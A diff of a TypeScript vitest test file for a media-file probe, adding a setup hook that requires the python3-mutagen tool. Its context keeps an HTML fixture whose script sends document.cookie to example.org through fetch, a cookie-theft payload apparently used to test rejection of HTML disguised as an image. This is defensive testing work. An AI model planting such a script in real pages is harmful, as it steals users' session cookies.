@@ -1,7 +1,7 @@
-import { describe, expect, it } from 'vitest'
+import { beforeAll, describe, expect, it } from 'vitest'
 import { probeFile } from './probe-file'
 import { scanFixture } from '../../../../test-support/scan-fixtures'
-import { withMutagenPicture } from '../../../../test-support/media-tools'
+import { requireTools, withMutagenPicture } from '../../../../test-support/media-tools'
 import { asFile } from '../../../../test-support/media-fixtures'
 
 const text = (s: string) => new TextEncoder().encode(s)
@@ -10,6 +10,7 @@ const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 
 const HTML = text('<html><script>fetch("https://example.org/?" + document.cookie)</script></html>')
 
 describe('the cover picture of a scanned file', () => {
+  beforeAll(() => requireTools('python3-mutagen'))
   it.each<[string, string, Uint8Array, string | null]>([
     ['HTML that says it is HTML', 'text/html', HTML, null],
     ['HTML that says it is a JPEG', 'image/jpeg', HTML, null],
